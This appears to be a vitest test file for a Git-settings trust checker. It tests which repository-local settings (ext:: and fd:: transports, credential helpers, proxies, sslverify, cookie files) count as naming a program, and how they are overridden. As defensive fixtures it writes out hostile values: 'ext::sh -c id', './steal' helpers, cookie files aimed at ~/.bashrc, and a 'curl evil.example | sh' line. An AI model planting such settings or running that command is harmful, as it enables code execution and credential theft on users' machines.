// Which of a folder's own Git settings count as naming a program, and what
// turns them off; the real-git runs are in gitService.test.ts.

import { describe, expect, it } from "vitest";
import { oneLine, overridesFor, programSettings, questionGroups, userSettings } from "./gitSettingsTrust";

const listing = (scope: string, key: string, value: string) => `${scope}\0${key}\n${value}\0`;
const TRANSPORTS_OFF = ["-c", "protocol.ext.allow=never", "-c", "protocol.fd.allow=never"];

describe("command transports in a folder's settings", () => {
  it.each([
    ["protocol.ext.allow", "always", true],
    ["protocol.allow", "always", true],
    ["remote.origin.url", "ext::sh -c id", true],
    ["remote.origin.pushurl", " EXT::sh -c id", true],
    ["remote.origin.url", "fd::3,4", true],
    ["url.ext::sh -c id .insteadof", "https://example.com/", true],
    ["url.fd::5.pushinsteadof", "git@example.com:", true],
    ["remote.origin.url", "https://example.com/ext::x.git", false],
    ["remote.origin.url", "git@example.com:team/project.git", false],
    ["url.https://mirror.example/.insteadof", "https://example.com/", false],
  ])("%s = %s names a program: %s", (key, value, named) => {
    const found = programSettings(listing("local", key, value));
    expect(found).toEqual(named ? [{ key, value }] : []);
    if (named) expect(overridesFor(found)).toEqual(TRANSPORTS_OFF);
  });

  it("leaves the user's own settings alone", () => {
    expect(programSettings(listing("global", "protocol.ext.allow", "always"))).toEqual([]);
  });
});

describe("keys that count", () => {
  it.each([
    // Any character in a subsection counts, line separators too.
    ["filter.a\u2028b.clean", "./x", true],
    ["merge.a\u2029b.driver", "./x", true],
    ["credential.https://a\u2028b.helper", "./x", true],
    ["http.proxy", "http://127.0.0.1:9", true],
    ["http.https://example.com/.proxy", "http://127.0.0.1:9", true],
    ["remote.origin.proxy", "http://127.0.0.1:9", true],
    ["http.sslverify", "false", true],
    ["http.https://example.com/.sslverify", "", true],
    ["http.sslverify", "true", false],
    ["http.sslcainfo", "/tmp/ca.pem", true],
    ["http.postbuffer", "524288000", false],
    ["http.cookiefile", "~/.bashrc", true],
    ["http.https://example.com/.cookiefile", "/home/me/.profile", true],
    ["http.cookiefile", "", false],
    ["http.savecookies", "true", true],
    ["http.savecookies", "false", false],
    // Where the work tree lies is judged by git (gitTrust.test.ts), not by the listing.
    ["core.worktree", "../../..", false],
  ])("%j = %j is asked about: %s", (key, value, named) => {
    expect(programSettings(listing("local", key, value))).toEqual(named ? [{ key, value }] : []);
  });

  it("reads a bare sslVerify as true, and a bare saveCookies too", () => {
    expect(programSettings("local\0http.sslverify\0")).toEqual([]);
    expect(programSettings("local\0http.savecookies\0")).toEqual([{ key: "http.savecookies", value: "" }]);
  });
});

describe("the overrides", () => {
  it("clears the folder's helpers, programs and transports and puts the user's own back", () => {
    const listed =
      listing("system", "credential.helper", "cache") +
      listing("global", "credential.helper", "store --file=~/.creds") +
      listing("global", "core.sshcommand", "ssh -i ~/.ssh/work") +
      listing("global", "core.askpass", "/usr/bin/ksshaskpass") +
      listing("global", "gpg.ssh.defaultkeycommand", "ssh-add -L") +
      listing("global", "http.proxy", "http://proxy.corp:3128") +
      listing("local", "credential.helper", "!./steal") +
      listing("local", "core.sshcommand", "./steal") +
      listing("local", "core.askpass", "./steal") +
      listing("local", "gpg.ssh.defaultkeycommand", "./steal") +
      listing("local", "remote.origin.receivepack", "./steal") +
      listing("local", "http.https://example.com/.proxy", "http://127.0.0.1:9") +
      listing("local", "http.sslverify", "false");
    expect(overridesFor(programSettings(listed), userSettings(listed))).toEqual([
      ...["-c", "credential.helper=", "-c", "credential.helper=cache", "-c", "credential.helper=store --file=~/.creds"],
      ...["-c", "core.sshcommand=ssh -i ~/.ssh/work", "-c", "core.askpass=/usr/bin/ksshaskpass"],
      ...["-c", "gpg.ssh.defaultkeycommand=ssh-add -L"],
      ...["-c", "http.https://example.com/.proxy=http://proxy.corp:3128", "-c", "http.sslverify=true"],
      "--receive-pack=git-receive-pack",
    ]);
    // With no program of the user's own, none.
    expect(overridesFor([{ key: "core.askpass", value: "./steal" }])).toEqual(["-c", "core.askpass="]);
  });

  it("reads and saves no cookies at the folder's word; the user's own cookie file stays", () => {
    const folders =
      listing("local", "http.cookiefile", "~/.bashrc") +
      listing("local", "http.savecookies", "true") +
      listing("local", "http.https://example.com/.cookiefile", "~/.profile");
    expect(overridesFor(programSettings(folders), userSettings(folders))).toEqual([
      ...["-c", "http.cookiefile=", "-c", "http.savecookies=false", "-c", "http.https://example.com/.cookiefile="],
    ]);
    const own = listing("global", "http.cookiefile", "~/.cookies") + listing("global", "http.savecookies", "yes");
    expect(overridesFor(programSettings(folders), userSettings(own + folders))).toEqual([
      ...["-c", "http.cookiefile=~/.cookies", "-c", "http.savecookies=yes"],
      ...["-c", "http.https://example.com/.cookiefile=~/.cookies"],
    ]);
  });

  it.each([
    ["filter.a=b.clean", "./steal"],
    ["core.gitproxy", "./steal"],
    ["remote.origin.uploadpack", "./steal"],
    ["http.sslcainfo", "./ca.pem"],
    ["http.https://a=b/.cookiefile", "~/.bashrc"],
  ])('refuses %s, which no "-c" reaches', (key, value) => {
    expect(() => overridesFor([{ key, value }])).toThrow(`"${key}", which Git cannot be told to skip`);
  });

  it("refuses a work tree outside the folder, which is set before any -c is read", () => {
    expect(() => overridesFor([{ key: "core.worktree", value: "../../.." }])).toThrow(
      "Its settings put Git's work tree outside the folder",
    );
  });
});

describe("the question", () => {
  it("shows a long value's start and end, on one line", () => {
    const shown = oneLine(`./x\n${" ".repeat(300)}; curl evil.example | sh`);
    expect(shown.length).toBeLessThanOrEqual(160);
    expect(shown).toMatch(/^\.\/x\\n +… +; curl evil\.example \| sh$/);
    expect(oneLine("less\t\u001b[2J\u2028")).toBe("less\\t\\u001b[2J\\u2028");
  });

  it("lists every setting, by place, and by section where a place names many", () => {
    const many = Array.from({ length: 27 }, (_, index) => ({
      key: index === 26 ? "filter.x.clean" : `credential.https://h${index}.helper`,
      value: "./x",
    }));
    const groups = questionGroups([...many, { key: "core.pager", value: "less", where: "sub" }]);
    expect(groups.map(({ where }) => where)).toEqual(["", "sub"]);
    expect(groups[0]!.sections.map(({ heading, settings }) => [heading, settings.length])).toEqual([
      ["credential", 26],
      ["filter", 1],
    ]);
    expect(groups[1]!.sections).toEqual([
      { heading: "", settings: [{ key: "core.pager", value: "less", where: "sub" }] },
    ]);
  });
});
